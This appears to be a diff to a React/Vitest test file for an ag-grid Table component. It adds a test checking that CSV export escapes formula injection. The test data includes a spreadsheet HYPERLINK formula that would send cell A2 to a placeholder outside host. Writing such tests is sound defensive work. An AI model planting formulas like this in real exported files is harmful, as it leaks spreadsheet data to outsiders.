@@ -1,6 +1,7 @@
 import { createEvent, fireEvent, render, screen, waitFor, within } from '@testing-library/react';
 import userEvent from '@testing-library/user-event';
-import { useState } from 'react';
+import type { AgGridReact } from 'ag-grid-react';
+import { createRef, useState } from 'react';
 import { expect, test, vi } from 'vitest';
 import { baseExpandCellRenderer } from './Expand.tsx';
 import { Table } from './Table.tsx';
@@ -160,4 +161,13 @@ test('the words of an empty list follow what the screen says', async () => {
   rerender(table('No car has run yet'));
   await waitFor(() => expect(words()).toContain('No car has run yet'));
   expect(words()).not.toContain('Select an event');
+});
+
+test('what people have typed is no formula in the file of a grid', async () => {
+  const ref = createRef<AgGridReact<Part>>();
+  const rowData = ['=HYPERLINK("http://elsewhere/"&A2)', '-1.5'].map((name) => ({ _id: name, name }));
+  render(<Table<Part> ref={ref} rowData={rowData} columnDefs={columnDefs} />);
+  await waitFor(() => expect(names()).toHaveLength(2));
+  const [, formula, number] = ref.current?.api.getDataAsCsv()?.split('\r\n') ?? [];
+  expect([formula, number]).toEqual([`"'=HYPERLINK(""http://elsewhere/""&A2)"`, '"-1.5"']);
 });
